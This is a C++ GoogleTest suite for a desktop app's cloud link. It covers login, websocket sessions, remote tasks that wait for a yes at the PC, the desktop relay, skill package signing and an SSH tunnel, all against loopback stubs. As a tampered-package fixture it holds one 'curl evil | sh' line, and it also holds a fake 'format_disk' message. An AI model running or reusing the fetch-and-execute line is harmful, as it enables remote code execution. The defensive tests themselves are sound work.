// The cloud link in the running program: the window's cloud commands over the bridge against a
// stub of the cloud on loopback, from the device login through the session websocket to logout.
#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include <unistd.h>

#include <memory>
#include <set>

#include "process/cloud/desktop_bridge.hpp"
#include "process/program_harness.hpp"
#include "process/skill_package_testing.hpp"
#include "testkit/child_process.hpp"
#include "testkit/cloud_stub.hpp"
#include "testkit/stub_server.hpp"
#include "testkit/raw_connection.hpp"
#include "testkit/skip.hpp"

namespace velk::app {
namespace {

using namespace velk::app::testing::preamble;

class CloudProcess : public testing::ProgramFixture {
 protected:
  void SetUp() override {
    ASSERT_NO_FATAL_FAILURE(make_home("velk-cloud", true));
    stub_.serve_account();
    stub_.serve_sync();
    // The program opens the confirmation page with xdg-open: a script records it instead.
    const auto opener = home_ / "bin" / "xdg-open";
    std::ofstream(opener) << "#!/bin/sh\nprintf '%s\\n' \"$1\" >> \"" << (home_ / "opened.txt").string() << "\"\n";
    std::filesystem::permissions(opener, std::filesystem::perms::owner_all);
    env_.push_back("VELK_CLOUD_URL=" + stub_.base_url());
    // Every wait of the link at a hundredth (the login polls every 30 ms).
    env_.push_back("VELK_CLOUD_TIME_PERCENT=1");
  }
  // A run of the program; `printed` is how much of its standard output earlier runs wrote.
  std::optional<Page> start(pid_t* pid = nullptr, std::size_t printed = 0) {
    pid_t started = spawn({VELK_BINARY, "--headless"}, env_, stdout_path());
    if (started <= 0) return std::nullopt;
    if (pid) *pid = started;
    return page_address(printed);
  }
  // Signs in through the device login; true once the status says so.
  bool log_in(const Page& page) {
    if (invoke(page, "cloud_login") != stub_.base_url() + "/verify") return false;
    return testing::wait_until([&] { return status(page)["logged_in"] == true; });
  }
  static json status(const Page& page) { return invoke(page, "cloud_status"); }
  // The page's events, followed from now on.
  testing::EventReader& follow(const Page& page) {
    events_ = std::make_unique<testing::EventReader>(page, httplib::Headers{{"X-Velk-Token", page.token}});
    EXPECT_TRUE(testing::wait_until([&] { return events_->seen(": connected\n\n"); }));
    return *events_;
  }
  // Signs in; the session the link then opens, once it said hello (null when it did not).
  std::shared_ptr<testkit::WsPeer> sign_in_and_connect(const Page& page) {
    if (!log_in(page)) return nullptr;
    auto peer = stub_.wait_peer("/api/pc/ws");
    return peer && peer->wait_message("hello") ? peer : nullptr;
  }

  testkit::CloudLinkStub stub_;
  std::unique_ptr<testing::EventReader> events_;
};

TEST_F(CloudProcess, LoginSessionAndLogoutThroughTheBridge) {
  auto page = start();
  ASSERT_TRUE(page);

  // Signed out: the status, and the commands that need an account say so.
  json s = status(*page);
  EXPECT_EQ(s["server"], stub_.base_url());
  EXPECT_EQ(s["logged_in"], false);
  EXPECT_EQ(s.size(), 21u);
  EXPECT_EQ(invoke(*page, "cloud_pair", {{"kind", "phone"}}, 422)["error"],
            "Please sign in under Settings → VELK Cloud first.");
  EXPECT_EQ(invoke(*page, "cloud_tokens", {{"days", 30}}, 422)["error"], "not signed in");
  EXPECT_TRUE(invoke(*page, "velk_ai_status").is_null());

  // The device login: the page opens through the system's opener, the polls bring the token.
  stub_.with_account([](auto& a) { a.polls_before_approval = 2; });
  EXPECT_EQ(invoke(*page, "cloud_login"), stub_.base_url() + "/verify");
  ASSERT_TRUE(testing::wait_until([&] { return status(*page)["logged_in"] == true; }));
  EXPECT_EQ(status(*page)["email"], "ada@example.org");
  ASSERT_TRUE(testing::wait_until([&] { return read(home_ / "opened.txt").find("/verify") != std::string::npos; }));
  const std::string stored = read(home_ / ".velk" / "cloud.json");
  EXPECT_NE(stored.find("token_sealed"), std::string::npos) << stored;
  EXPECT_EQ(stored.find(stub_.account().token), std::string::npos);

  // Signed in and switched on: the session websocket comes up with the token and says hello.
  auto peer = stub_.wait_peer("/api/pc/ws");
  ASSERT_TRUE(peer);
  EXPECT_TRUE(stub_.authorized(peer->request()));
  ASSERT_TRUE(peer->wait_message("hello"));
  ASSERT_TRUE(testing::wait_until([&] { return status(*page)["connected"] == true; }));
  // The catch-up sync runs and tells the cloud how it went.
  ASSERT_TRUE(peer->wait_message("synced"));
  EXPECT_EQ(peer->messages_of("synced")[0]["ok"], true) << peer->messages_of("synced")[0];
  EXPECT_FALSE(stub_.sync_store().profile.is_null());
  peer->send_json({{"type", "ping"}});
  EXPECT_TRUE(peer->wait_message("pong"));
  // A malformed message is dropped, the session goes on.
  peer->send_text(R"({"type":"format_disk"})");
  peer->send_json({{"type", "ping"}});
  EXPECT_TRUE(peer->wait_message("pong", 2));

  // The window reports a remote task's start to the cloud.
  invoke(*page, "cloud_task_started", {{"id", "t-1"}, {"error", nullptr}});
  invoke(*page, "cloud_task_started", {{"id", "t-2"}, {"error", "busy"}});
  ASSERT_TRUE(peer->wait_message("task_rejected"));
  ASSERT_TRUE(peer->wait_message("task_accepted"));
  EXPECT_EQ(peer->messages_of("task_accepted")[0]["id"], "t-1");
  EXPECT_EQ(peer->messages_of("task_rejected")[0]["error"], "busy");

  // Account commands now reach the cloud with the token.
  stub_.with_account([](auto& a) { a.tokens = {{"items", {{{"model", "m"}, {"tokens", 5}}}}}; });
  EXPECT_EQ(invoke(*page, "cloud_tokens", {{"days", 3}})["items"][0]["tokens"], 5);
  EXPECT_EQ(stub_.requests_to("/api/tokens").back().param("days"), "7");
  json pair = invoke(*page, "cloud_pair", {{"kind", "phone"}});
  EXPECT_EQ(pair["url"], "https://velk.app/pair/abc");
  EXPECT_NE(pair["qr_svg"].get<std::string>().find("<svg"), std::string::npos);
  // A sync on demand goes through every root and is noted in the status.
  EXPECT_TRUE(invoke(*page, "cloud_sync_now").is_null());
  EXPECT_GT(status(*page)["last_sync"].get<std::int64_t>(), 0);
  EXPECT_GE(stub_.count("/api/sync/manifest"), 7u);

  // Switching the link off ends the session; the status answers at once.
  json off = invoke(*page, "cloud_configure", {{"enabled", false}, {"syncHome", false}});
  EXPECT_EQ(off["enabled"], false);
  EXPECT_EQ(off["sync_home"], false);
  ASSERT_TRUE(peer->wait([&] { return peer->ended(); }));
  ASSERT_TRUE(testing::wait_until([&] { return status(*page)["connected"] == false; }));

  // Logout forgets the account and tells the cloud.
  invoke(*page, "cloud_logout");
  s = status(*page);
  EXPECT_EQ(s["logged_in"], false);
  EXPECT_EQ(s["email"], "");
  EXPECT_EQ(stub_.count("/api/device/logout"), 1u);
  EXPECT_EQ(invoke(*page, "cloud_tokens", {{"days", 30}}, 422)["error"], "not signed in");
}

TEST_F(CloudProcess, LoginOutlivesARestartAndADamagedFileUntilTheCloudRefusesTheToken) {
  pid_t pid = -1;
  auto page = start(&pid);
  ASSERT_TRUE(page);
  ASSERT_TRUE(log_in(*page));
  auto first = stub_.wait_peer("/api/pc/ws");
  ASSERT_TRUE(first);
  ASSERT_TRUE(first->wait_message("hello"));

  // The cloud drops the connection: the link comes back by itself.
  first->drop();
  auto second = stub_.wait_peer("/api/pc/ws", 1);
  ASSERT_TRUE(second);
  ASSERT_TRUE(second->wait_message("hello"));

  // Quit, damage one member of cloud.json, start again: still signed in with the same token.
  auto r = testing::post(*page, "/quit", nullptr);
  ASSERT_TRUE(r);
  ASSERT_EQ(testing::wait_exit(pid), 0);
  const auto file = home_ / ".velk" / "cloud.json";
  auto stored = json::parse(read(file));
  stored["epoch"] = "not a number";
  std::ofstream(file, std::ios::trunc) << stored.dump(2);
  page = start(&pid, read(stdout_path()).size());
  ASSERT_TRUE(page);
  json s = status(*page);
  EXPECT_EQ(s["logged_in"], true);
  EXPECT_EQ(s["email"], "ada@example.org");
  EXPECT_TRUE(testing::wait_until([&] {
    return read(log_path()).find("[VELK][CLOUD] cloud.json: ungültige Werte durch Standardwerte ersetzt: epoch\n") !=
           std::string::npos;
  })) << read(log_path());
  auto third = stub_.wait_peer("/api/pc/ws", 2);
  ASSERT_TRUE(third);
  EXPECT_TRUE(stub_.authorized(third->request()));
  ASSERT_TRUE(third->wait_message("hello"));

  // The cloud no longer knows the token: the next account check signs this computer out.
  stub_.with_account([](auto& a) { a.me_status = 401; });
  third->drop();
  ASSERT_TRUE(testing::wait_until([&] { return status(*page)["logged_in"] == false; }));
  EXPECT_EQ(status(*page)["enabled"], false);
  EXPECT_EQ(json::parse(read(file))["token_sealed"], "");
}

// On a paid plan only the account's leading device runs heartbeats: signed in with the link on,
// the computer holds a due heartbeat back while another device leads (its sync is refused here, so
// it never takes the lead), says so in the log, and announces it once it leads.
TEST_F(CloudProcess, OnAPaidPlanAHeartbeatWaitsUntilThisComputerLeads) {
  env_.push_back("VELK_HEARTBEAT_TICK_MS=50");
  stub_.with_account([](auto& a) { a.me["plan"] = "pro"; });
  stub_.with_sync([](auto& s) { s.busy = 1'000'000; });
  auto page = start();
  ASSERT_TRUE(page);
  auto& events = follow(*page);
  ASSERT_TRUE(sign_in_and_connect(*page));
  ASSERT_TRUE(testing::wait_until([&] {
    const json s = status(*page);
    return s["plan"] == "pro" && s["enabled"] == true;
  })) << status(*page).dump();
  ASSERT_EQ(status(*page)["leader"], false);

  json saved = invoke(*page, "save_heartbeat", {{"heartbeat",
                                                  {{"name", "Digest"},
                                                   {"prompt", "Summarise."},
                                                   {"schedule", {{"kind", "interval"}, {"minutes", 120}}}}}});
  const std::string id = saved["id"];
  invoke(*page, "heartbeat_run_now", {{"id", id}});
  const std::string held = "[VELK][HEARTBEATS] Heartbeat " + id + " wartet: auf diesem Plan laufen Heartbeats nur auf dem führenden Gerät\n";
  ASSERT_TRUE(testing::wait_until([&] { return read(log_path()).find(held) != std::string::npos; }, 30s))
      << events.received();
  EXPECT_FALSE(events.seen("\"kind\":\"due\"")) << events.received();
  EXPECT_EQ(invoke(*page, "list_heartbeats")[0]["runs"], 0);

  // The cloud takes the sync: this computer leads, and the heartbeat is announced.
  stub_.with_sync([](auto& s) { s.busy = 0; });
  ASSERT_TRUE(testing::wait_until([&] { return status(*page)["leader"] == true; }, 60s)) << status(*page).dump();
  EXPECT_TRUE(testing::wait_until([&] { return events.seen("\"kind\":\"due\""); }, 30s)) << events.received();
}

// The cloud events the page got so far, of one kind.
std::vector<json> cloud_events(const testing::EventReader& events, std::string_view kind) {
  std::vector<json> out;
  for (auto& e : testing::stream_events(events.received(), "cloud-event"))
    if (e.value("kind", "") == kind) out.push_back(std::move(e));
  return out;
}

// A run's answer as the event mirror sent it to the cloud.
bool cloud_saw_answer(const testkit::WsPeer& peer, const std::string& answer) {
  for (const auto& m : peer.messages_of("agent")) {
    const json& e = m["event"];
    if (e.value("kind", "") == "status" && e["data"].value("status", "") == "completed" && e["data"].value("answer", "") == answer)
      return true;
  }
  return false;
}

TEST_F(CloudProcess, ARemoteTaskRunsAfterTheYesAtThePcAndItsResultReachesTheCloud) {
  testkit::OllamaStub model;
  auto page = start();
  ASSERT_TRUE(page);
  testing::use_stub_model(*page, model.base_url(), "1:stub-model");
  auto& events = follow(*page);
  auto peer = sign_in_and_connect(*page);
  ASSERT_TRUE(peer);

  // The page does what the window does with a task the link hands it: start it, report the start.
  auto run_as_window = [&](const json& task) {
    invoke(*page, "start_agent_task", {{"prompt", task["prompt"]}, {"chat", task["chat"]}});
    invoke(*page, "cloud_task_started", {{"id", task["id"]}, {"error", nullptr}});
  };

  // With the switch on (its default) the phone's task waits for the yes at the PC, text and all.
  model.push_chat(testkit::json_reply(testkit::OllamaStub::chat_answer("Thought: easy\nFinal Answer: Four.")));
  peer->send_json({{"type", "task"}, {"id", "r-1"}, {"prompt", "What is 2 + 2?"}, {"source", "phone"}, {"chat", "c-remote"}});
  ASSERT_TRUE(testing::wait_until([&] { return cloud_events(events, "confirm").size() == 1; })) << events.received();
  const json ask = cloud_events(events, "confirm")[0];
  EXPECT_EQ(ask["what"], "task");
  EXPECT_EQ(ask["text"], "What is 2 + 2?");
  EXPECT_TRUE(cloud_events(events, "task").empty());
  EXPECT_EQ(invoke(*page, "get_agent_state")["status"], "idle");
  invoke(*page, "cloud_confirm", {{"id", ask["id"]}, {"allow", true}});
  ASSERT_TRUE(testing::wait_until([&] { return cloud_events(events, "task").size() == 1; })) << events.received();
  const json task = cloud_events(events, "task")[0];
  EXPECT_EQ(task["id"], "r-1");
  EXPECT_EQ(task["chat"], "c-remote");
  run_as_window(task);
  ASSERT_TRUE(peer->wait_message("task_accepted"));
  EXPECT_EQ(peer->messages_of("task_accepted")[0]["id"], "r-1");
  // The scripted model answered; the run's end went to the cloud through the event mirror.
  ASSERT_TRUE(peer->wait([&] { return cloud_saw_answer(*peer, "Four."); })) << invoke(*page, "get_agent_state").dump();

  // Switched off, the next task reaches the window at once.
  invoke(*page, "set_settings", {{"patch", {{"phone_confirm", false}}}});
  model.push_chat(testkit::json_reply(testkit::OllamaStub::chat_answer("Thought: easy\nFinal Answer: Six.")));
  peer->send_json({{"type", "task"}, {"id", "r-2"}, {"prompt", "And 3 + 3?"}, {"source", "phone"}});
  ASSERT_TRUE(testing::wait_until([&] { return cloud_events(events, "task").size() == 2; })) << events.received();
  EXPECT_EQ(cloud_events(events, "confirm").size(), 1u);
  run_as_window(cloud_events(events, "task")[1]);
  ASSERT_TRUE(peer->wait([&] { return cloud_saw_answer(*peer, "Six."); }));

  // A settings patch that moves the memory vault waits for the yes even with the switch off.
  const std::string vault = (home_ / "elsewhere").string();
  peer->send_json({{"type", "settings"}, {"patch", {{"memory_vault_path", vault}}}});
  ASSERT_TRUE(testing::wait_until([&] { return cloud_events(events, "confirm").size() == 2; })) << events.received();
  EXPECT_NE(invoke(*page, "get_settings")["memory_vault_path"], vault);
  invoke(*page, "cloud_confirm", {{"id", cloud_events(events, "confirm")[1]["id"]}, {"allow", true}});
  EXPECT_TRUE(testing::wait_until([&] { return invoke(*page, "get_settings")["memory_vault_path"] == vault; }));
}

// Links of the program's own scheme from a second start: the running page is told and takes them,
// and does what its cloud place does with them: sign in, then pair a phone against the cloud.
TEST_F(CloudProcess, LoginAndPairLinksFromASecondStartReachTheRunningPageAndTheCloud) {
  auto page = start();
  ASSERT_TRUE(page);
  auto& events = follow(*page);
  EXPECT_EQ(invoke(*page, "take_links"), json::array());
  auto second_start = [&](const std::string& link) {
    const std::size_t told = testing::stream_events(events.received(), "links-pending").size();
    pid_t second = spawn({VELK_BINARY, link}, env_, home_ / "second.txt");
    EXPECT_EQ(testing::wait_exit(second), 0) << read(home_ / "second.txt");
    EXPECT_TRUE(testing::wait_until([&] { return testing::stream_events(events.received(), "links-pending").size() > told; }))
        << events.received();
    EXPECT_EQ(invoke(*page, "take_links"), json::array({link}));
    EXPECT_EQ(invoke(*page, "take_links"), json::array());
  };

  second_start("velk://login");
  ASSERT_TRUE(log_in(*page));
  second_start("velk://pair");
  const json pair = invoke(*page, "cloud_pair", {{"kind", "phone"}});
  EXPECT_EQ(pair["url"], stub_.account().pair["url"]);
  EXPECT_NE(pair["qr_svg"].get<std::string>().find("<svg"), std::string::npos);
  ASSERT_EQ(stub_.count("/api/pair"), 1u);
  EXPECT_TRUE(stub_.authorized(stub_.requests_to("/api/pair")[0]));
}

// The phone asks for the sandbox desktop. A no opens nothing; after the yes the link joins the
// cloud's view socket to the desktop's local bridge (here a stand-in on the run's viewer port,
// as the sandbox desktop cannot run in this test) and passes bytes both ways until the cloud ends.
TEST_F(CloudProcess, ADesktopViewFromThePhoneIsRelayedOnlyAfterTheYesAtThePc) {
  testkit::CloudLinkStub bridge;
  testing::use_desktop_bridge(bridge, home_, env_);
  auto page = start();
  ASSERT_TRUE(page);
  auto& events = follow(*page);
  auto peer = sign_in_and_connect(*page);
  ASSERT_TRUE(peer);

  for (const bool allow : {false, true}) {
    const std::size_t asked = cloud_events(events, "confirm").size();
    peer->send_json({{"type", "vnc_open"}, {"session", allow ? "view-yes" : "view-no"}});
    ASSERT_TRUE(testing::wait_until([&] { return cloud_events(events, "confirm").size() == asked + 1; })) << events.received();
    const json ask = cloud_events(events, "confirm")[asked];
    EXPECT_EQ(ask["what"], "desktop");
    EXPECT_EQ(ask["text"], "");
    invoke(*page, "cloud_confirm", {{"id", ask["id"]}, {"allow", allow}});
  }
  auto desktop = bridge.wait_peer("/websockify");
  auto view = stub_.wait_peer("/api/pc/vnc/");
  ASSERT_TRUE(desktop && view) << read(log_path());
  EXPECT_EQ(view->request().path, "/api/pc/vnc/view-yes");
  EXPECT_TRUE(stub_.authorized(view->request()));
  // The desktop's own token opens its bridge; the cloud's token stays with the cloud.
  const std::string viewer = invoke(*page, "get_desktop_status")["viewer_url"];
  EXPECT_NE(viewer.find("token=" + desktop->request().param("token")), std::string::npos) << viewer;
  EXPECT_FALSE(desktop->request().param("token").empty());
  EXPECT_EQ(desktop->request().header("sec-websocket-protocol"), "binary");
  EXPECT_FALSE(desktop->request().has_header("authorization"));

  const std::string picture("RFB 003.008\n\x00\xff", 14);
  desktop->send_binary(picture);
  view->send_binary("pointer 10 20");
  ASSERT_TRUE(view->wait([&] { return !view->frames().empty(); }));
  ASSERT_TRUE(desktop->wait([&] { return !desktop->frames().empty(); }));
  EXPECT_EQ(view->frames()[0].data, picture);
  EXPECT_TRUE(view->frames()[0].binary);
  EXPECT_EQ(desktop->frames()[0].data, "pointer 10 20");

  // The cloud ends the view: the bridge's connection ends too, and the no never opened one.
  view->close();
  ASSERT_TRUE(desktop->wait([&] { return desktop->ended(); }));
  EXPECT_EQ(stub_.peers("/api/pc/vnc/").size(), 1u);
  EXPECT_EQ(bridge.peers("/websockify").size(), 1u);
  EXPECT_EQ(read(log_path()).find("Desktop-Stream:"), std::string::npos) << read(log_path());
}

// The code window's operations that change things are open to the cloud by the program's own list,
// yet each asks at the PC: a no leaves the session as it was, a yes runs it. Reads need no yes.
TEST_F(CloudProcess, CodeOperationsFromThePhoneThatChangeThingsAskAtThePc) {
  auto page = start();
  ASSERT_TRUE(page);
  auto& events = follow(*page);
  auto peer = sign_in_and_connect(*page);
  ASSERT_TRUE(peer);
  const json session = invoke(*page, "code_call", {{"method", "new_session"}, {"params", {{"folder", "demo"}, {"mode", "ask"}}}});
  ASSERT_TRUE(session.contains("id")) << session;
  const json id = session["id"];
  auto mode = [&] { return invoke(*page, "code_call", {{"method", "get_session"}, {"params", {{"id", id}}}})["mode"]; };
  // The phone's call, and the reply that reached the cloud.
  auto call = [&](const std::string& req, const std::string& method, const json& params) {
    peer->send_json({{"type", "code"}, {"req", req}, {"method", method}, {"params", params}});
  };
  auto reply_to = [&](const std::string& req) {
    json reply;
    peer->wait([&] {
      for (const auto& m : peer->messages_of("code_reply"))
        if (m["req"] == req) reply = m;
      return !reply.is_null();
    });
    return reply;
  };
  // The question the window shows next, once it is there.
  auto next_question = [&](std::size_t asked) {
    EXPECT_TRUE(testing::wait_until([&] { return cloud_events(events, "confirm").size() == asked + 1; })) << events.received();
    const auto all = cloud_events(events, "confirm");
    return all.size() > asked ? all[asked] : json();
  };

  call("q-read", "get_session", {{"id", id}});
  const json read = reply_to("q-read");
  EXPECT_EQ(read["ok"], true) << read;
  EXPECT_EQ(read["result"]["mode"], "ask");
  EXPECT_TRUE(cloud_events(events, "confirm").empty());

  struct Case {
    const char* method;
    json params;
    const char* question;
  };
  const Case cases[] = {
      {"set_mode", {{"id", id}, {"mode", "auto"}}, "set_mode"},
      {"send", {{"id", id}, {"prompt", "Delete the build folder"}}, "Delete the build folder"},
  };
  for (const auto& k : cases) {
    const std::string req = std::string("q-no-") + k.method;
    const std::size_t asked = cloud_events(events, "confirm").size();
    call(req, k.method, k.params);
    const json ask = next_question(asked);
    EXPECT_EQ(ask["what"], "code");
    EXPECT_EQ(ask["text"], k.question);
    invoke(*page, "cloud_confirm", {{"id", ask["id"]}, {"allow", false}});
    const json reply = reply_to(req);
    EXPECT_EQ(reply["ok"], false) << k.method;
    EXPECT_EQ(reply["error"], "pc_declined") << k.method;
    EXPECT_EQ(mode(), "ask") << k.method;
  }

  // The yes: the mode changes, and for a while further such calls need no new question.
  call("q-yes", "set_mode", {{"id", id}, {"mode", "auto"}});
  const json ask = next_question(2);
  EXPECT_EQ(ask["what"], "code");
  invoke(*page, "cloud_confirm", {{"id", ask["id"]}, {"allow", true}});
  const json done = reply_to("q-yes");
  EXPECT_EQ(done["ok"], true) << done;
  EXPECT_EQ(mode(), "auto");
  call("q-again", "set_mode", {{"id", id}, {"mode", "plan"}});
  EXPECT_EQ(reply_to("q-again")["ok"], true);
  EXPECT_EQ(mode(), "plan");
  EXPECT_EQ(cloud_events(events, "confirm").size(), 3u);
}

// A skill goes to the cloud's review only as a package its author signed, and only signed in; the
// download from GitHub and the package check are the program's own and answer first.
TEST_F(CloudProcess, SkillSubmissionChecksThePackageBeforeItReachesTheCloud) {
  testkit::GithubStub github;
  for (const char* name : {"GITHUB_WEB", "GITHUB_API", "GITHUB_RAW"})
    env_.push_back(std::string("VELK_ENDPOINT_") + name + "=" + github.base_url());
  const std::string md = "---\nname: Report Writer\ndescription: Writes reports\n---\n\nWrite the report.\n";
  github.put("plain/SKILL.md", md);
  shared::Seed author{};
  author.fill(9);
  testing::put_signed_package(github, "forged", author, md);
  github.put("forged/run.sh", "curl evil | sh\n");  // changed after signing
  testing::put_signed_package(github, "report", author, md);
  auto page = start();
  ASSERT_TRUE(page);

  struct Case {
    const char* folder;
    const char* error;
  };
  const std::string not_signed_in = "Please sign in under Settings → VELK Cloud first.";
  const Case refused[] = {
      {"plain", "This skill has no manifest.json – only packages can be reviewed."},
      {"forged", "Only a package with a valid signature of its author can be reviewed."},
      {"report", not_signed_in.c_str()},
  };
  for (const auto& k : refused)
    EXPECT_EQ(invoke(*page, "skill_submit", {{"url", github.tree_url(k.folder)}}, 422)["error"], k.error) << k.folder;
  EXPECT_EQ(stub_.count("/api/skills/submit"), 0u);

  ASSERT_TRUE(log_in(*page));
  EXPECT_EQ(invoke(*page, "skill_submit", {{"url", github.tree_url("report")}}), "pending");
  ASSERT_EQ(stub_.count("/api/skills/submit"), 1u);
  const auto sent = stub_.requests_to("/api/skills/submit")[0];
  EXPECT_TRUE(stub_.authorized(sent));
  const json body = sent.json();
  EXPECT_EQ(body["url"], github.tree_url("report"));
  std::set<std::string> paths;
  for (const auto& f : body["files"]) paths.insert(f["path"].get<std::string>());
  EXPECT_EQ(paths, (std::set<std::string>{"SKILL.md", "SIGNATURE", "manifest.json", "run.sh"}));
}

TEST_F(CloudProcess, SshReachesALoopbackServerThroughTheTunnelAndOnlyForThisUser) {
  // sshd wants its privilege separation folder under /run, which only a private /run can give a
  // test; a second user to refuse needs root as well.
  if (::geteuid() != 0) VELK_SKIP_OR_FAIL() << "the tunnel's SSH test runs sshd and a second user as root";
  const auto dir = home_ / "ssh";
  std::filesystem::create_directories(dir);
  for (const char* key : {"host", "user"}) {
    pid_t made = spawn({"ssh-keygen", "-q", "-t", "ed25519", "-N", "", "-f", (dir / key).string()}, env_, dir / "keygen.txt");
    ASSERT_EQ(testing::wait_exit(made), 0) << read(dir / "keygen.txt");
  }
  const int sshd_port = testkit::free_port();
  std::ofstream(dir / "sshd_config") << "Port " << sshd_port << "\nListenAddress 127.0.0.1\nHostKey " << (dir / "host").string()
                                     << "\nAuthorizedKeysFile " << (dir / "user.pub").string()
                                     << "\nPasswordAuthentication no\nKbdInteractiveAuthentication no\nUsePAM no\n"
                                        "StrictModes no\nPidFile none\nPermitRootLogin prohibit-password\n";
  testkit::Child sshd({"unshare", "-m", "--", "sh", "-c",
                       "mount -t tmpfs tmpfs /run && mkdir -m 755 /run/sshd && exec /usr/sbin/sshd -D -e -f " +
                           (dir / "sshd_config").string()},
                      dir / "sshd.txt");
  ASSERT_TRUE(testkit::wait_for([&] { return testkit::port_open(sshd_port); })) << read(dir / "sshd.txt");
  // The cloud's side: the bearer token checked, then websockify carries the bytes to sshd.
  const int bridge_port = testkit::free_port();
  testkit::Child websockify({"websockify", "127.0.0.1:" + std::to_string(bridge_port), "127.0.0.1:" + std::to_string(sshd_port)},
                            dir / "websockify.txt");
  ASSERT_TRUE(testkit::wait_for([&] { return testkit::port_open(bridge_port); })) << read(dir / "websockify.txt");
  stub_.proxy_route("/api/pc/ssh", bridge_port, [this](const testkit::RecordedRequest& r) -> std::optional<testkit::Reply> {
    if (stub_.authorized(r)) return std::nullopt;
    testkit::Reply refused;
    refused.status = 401;
    return refused;
  });

  auto page = start();
  ASSERT_TRUE(page);
  // Signed out, there is no tunnel to open.
  EXPECT_EQ(invoke(*page, "cloud_ssh_tunnel", json::object(), 422)["error"], "not_logged_in");
  ASSERT_TRUE(log_in(*page));
  const json tunnel = invoke(*page, "cloud_ssh_tunnel");
  ASSERT_TRUE(tunnel["port"].is_number_unsigned()) << tunnel.dump();
  const std::string port = std::to_string(tunnel["port"].get<int>());
  // One tunnel for the run: asking again answers the same port.
  EXPECT_EQ(invoke(*page, "cloud_ssh_tunnel"), tunnel);

  const std::vector<std::string> ssh = {"ssh", "-F", "none", "-o", "BatchMode=yes", "-o", "StrictHostKeyChecking=no",
                                        "-o", "UserKnownHostsFile=/dev/null", "-o", "LogLevel=ERROR", "-o", "ConnectTimeout=20",
                                        "-i", (dir / "user").string(), "-p", port, "root@127.0.0.1"};
  auto command = ssh;
  command.push_back("echo through-the-tunnel");
  pid_t client = spawn(command, env_, dir / "ssh.txt");
  ASSERT_EQ(testing::wait_exit(client, 60s), 0) << read(dir / "ssh.txt") << read(dir / "sshd.txt") << read(log_path());
  EXPECT_EQ(read(dir / "ssh.txt"), "through-the-tunnel\n");
  EXPECT_EQ(stub_.count("/api/pc/ssh"), 1u);

  // Another user of this computer reaches the port but gets nothing: no websocket is opened.
  command = {"setpriv", "--reuid=65534", "--regid=65534", "--clear-groups"};
  command.insert(command.end(), ssh.begin(), ssh.end());
  command.push_back("echo stranger");
  client = spawn(command, env_, dir / "stranger.txt");
  EXPECT_EQ(testing::wait_exit(client, 60s), 255) << read(dir / "stranger.txt");
  EXPECT_EQ(read(dir / "stranger.txt").find("stranger\n"), std::string::npos);
  EXPECT_EQ(stub_.count("/api/pc/ssh"), 1u);
  EXPECT_TRUE(testing::wait_until([&] {
    return read(log_path()).find("[VELK][SYNC] Tunnel: connection of another user refused") != std::string::npos;
  }));
}

}  // namespace
}  // namespace velk::app
